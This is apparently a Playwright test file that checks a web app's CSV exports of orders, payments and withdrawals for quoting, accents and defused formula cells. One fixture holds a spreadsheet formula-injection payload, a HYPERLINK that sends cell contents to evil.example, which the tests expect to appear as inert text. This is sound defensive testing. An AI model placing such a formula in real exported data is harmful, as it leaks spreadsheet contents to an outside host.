import { expect, type Page, test } from '@playwright/test';
import { answerApi } from './support/api';
import { downloaded, sharedFiles, spreadsheetCells, stubFileShare } from './support/csv';
import { STATIC_URL } from './support/env';
import { signedInStorage } from './support/storage';
import { TEXT } from './fixtures/text';

/** A cell a hostile or careless server could send: it must reach the sheet as text. */
const FORMULA = '=HYPERLINK("http://evil.example/?x="&A1,"Open")';

const ORDER_REPLY = {
  msg: 'done',
  data: [
    {
      start_date: '2027-01-04',
      order: {
        user_name: 'Núñez, "Pepe"',
        user_phone: '+34 600 111 222',
        address: 'Calle Mayor 5\nPortal 2',
        floor: '3º izq.',
        landmark: 'Frente a la panadería',
        total: 185.5,
        discount: 14.5,
        plan: FORMULA,
        start_date: '04/01/2027',
        end_date: '2027-02-03',
      },
      item: [
        { item: { name: 'Crème brûlée' }, days: ['Monday', 'Friday'] },
        { item: { name: 'Ensalada' }, days: [] },
      ],
    },
    {
      start_date: '2027-01-05',
      order: { user_name: 'Ana', user_phone: '-5550100', total: 90, discount: 0, plan: 'Weekly' },
      item: [],
    },
  ],
};

const PAID_REPLY = {
  msg: 'done',
  total: 349.5,
  data: [
    { amount: 250, date: '2027-01-05', notes: 'Semana 1, "transferencia"' },
    { amount: '99.50', date: '2027-01-12', notes: '@cuenta\r\nBBVA' },
  ],
};

const WITHDRAW_REPLY = {
  msg: 'done',
  data: [
    { id: 11, name: 'Zoë Ångström', amount: 120, created_at: '2027-01-05 10:30:00', status: 0 },
    { id: 12, name: '+Meera, Shah', amount: '99.50', created_at: '2027-01-06', status: 1 },
    { id: 13, name: FORMULA, amount: 40, created_at: '2027-01-07', status: 2 },
  ],
};

const ENGLISH = { app_lang: { id: 1, code: 'en', text: TEXT }, currency: '€' };
const SPANISH = { app_lang: { id: 2, code: 'es', text: TEXT }, currency: '€' };

const ORDER_CELLS_ES = [
  [
    'Cliente',
    'Teléfono',
    'Dirección',
    'Piso',
    'Referencia',
    'Plan',
    'Inicio',
    'Fin',
    'Total (€)',
    'Descuento (€)',
    'Platos y días',
  ],
  [
    'Núñez, "Pepe"',
    // A leading + would run as a formula too ("+34 600" is an intersection): kept as text.
    "'+34 600 111 222",
    'Calle Mayor 5\nPortal 2',
    '3º izq.',
    'Frente a la panadería',
    `'${FORMULA}`,
    '04/01/2027',
    '2027-02-03',
    '185.5',
    '14.5',
    'Crème brûlée (Monday, Friday)\nEnsalada',
  ],
  ['Ana', "'-5550100", '', '', '', 'Weekly', '', '', '90', '0', ''],
];

const PAID_CELLS = [
  ['Amount (€)', 'Date', 'Notes'],
  ['250', '2027-01-05', 'Semana 1, "transferencia"'],
  ['99.5', '2027-01-12', "'@cuenta\r\nBBVA"],
];

const WITHDRAW_CELLS = [
  ['Name', 'Amount (€)', 'Requested at', 'Status'],
  ['Zoë Ångström', '120', '2027-01-05 10:30:00', 'Pending'],
  ["'+Meera, Shah", '99.5', '2027-01-06', 'Approved'],
  [`'${FORMULA}`, '40', '2027-01-07', 'Rejected'],
];

interface Case {
  screen: string;
  storage: Record<string, unknown>;
  replies: Record<string, unknown>;
  button: string;
  name: RegExp;
  cells: string[][];
}

const CASES: Case[] = [
  {
    screen: 'order',
    storage: SPANISH,
    replies: { order: ORDER_REPLY },
    button: 'Compartir como hoja de cálculo (CSV)',
    name: /^pedidos-de-suscripcion-\d{4}-\d\d-\d\d\.csv$/,
    cells: ORDER_CELLS_ES,
  },
  {
    screen: 'paid',
    storage: ENGLISH,
    replies: { paid: PAID_REPLY },
    button: 'Share as a spreadsheet (CSV)',
    name: /^payments-received-\d{4}-\d\d-\d\d\.csv$/,
    cells: PAID_CELLS,
  },
  {
    screen: 'withdraw',
    storage: ENGLISH,
    replies: { withdraw: WITHDRAW_REPLY },
    button: 'Share as a spreadsheet (CSV)',
    name: /^withdrawal-requests-\d{4}-\d\d-\d\d\.csv$/,
    cells: WITHDRAW_CELLS,
  },
];

async function open(page: Page, { screen, storage, replies }: Case) {
  await signedInStorage(page, storage);
  const calls = await answerApi(page, replies);
  await page.goto(`${STATIC_URL}${screen}`);
  // The button comes with the list, since the file is made of it.
  await expect(page.locator(`app-${screen}`).getByText(/Pepe|Semana 1|Ångström/)).toBeVisible();
  return calls;
}

const bar = (page: Page, { screen, button }: Case) =>
  page.locator(`app-${screen}`).getByRole('button', { name: button });

for (const sheet of CASES) {
  test.describe(`the ${sheet.screen} spreadsheet`, () => {
    test('is downloaded where the browser shares no files: mark, CRLF, quotes, defused formulas, accents', async ({
      page,
    }) => {
      const calls = await open(page, sheet);
      const sent = calls.length;
      const file = await downloaded(page, () => bar(page, sheet).click());
      expect(file.name).toMatch(sheet.name);
      expect(file.text.startsWith('\uFEFF')).toBe(true);
      expect(spreadsheetCells(file.text)).toEqual(sheet.cells);
      // No line of the file starts a formula, quoted or not.
      expect(file.text.split(/\r\n|[,"]/).filter((cell) => /^[=+\-@]/.test(cell))).toEqual([]);
      // The file is made of what the screen holds: nothing more is asked.
      expect(calls.length).toBe(sent);
    });

    test('is handed to the share sheet as a file where the browser shares files, without a download', async ({
      page,
    }) => {
      await stubFileShare(page);
      let downloads = 0;
      page.on('download', () => downloads++);
      await open(page, sheet);
      await bar(page, sheet).click();
      await expect.poll(async () => (await sharedFiles(page)).length).toBe(1);
      const [file] = await sharedFiles(page);
      expect(file.name).toMatch(sheet.name);
      expect(file.type).toBe('text/csv;charset=utf-8');
      expect(spreadsheetCells(file.text)).toEqual(sheet.cells);
      expect(downloads).toBe(0);
    });
  });
}

test('the button waits for the list: none on the skeleton or after a failed load', async ({
  page,
}) => {
  await signedInStorage(page, ENGLISH);
  await answerApi(page, {});
  await page.goto(`${STATIC_URL}paid`);
  await expect(page.locator('app-paid').getByRole('button', { name: 'Retry' })).toBeVisible();
  await expect(bar(page, CASES[1])).toHaveCount(0);
});
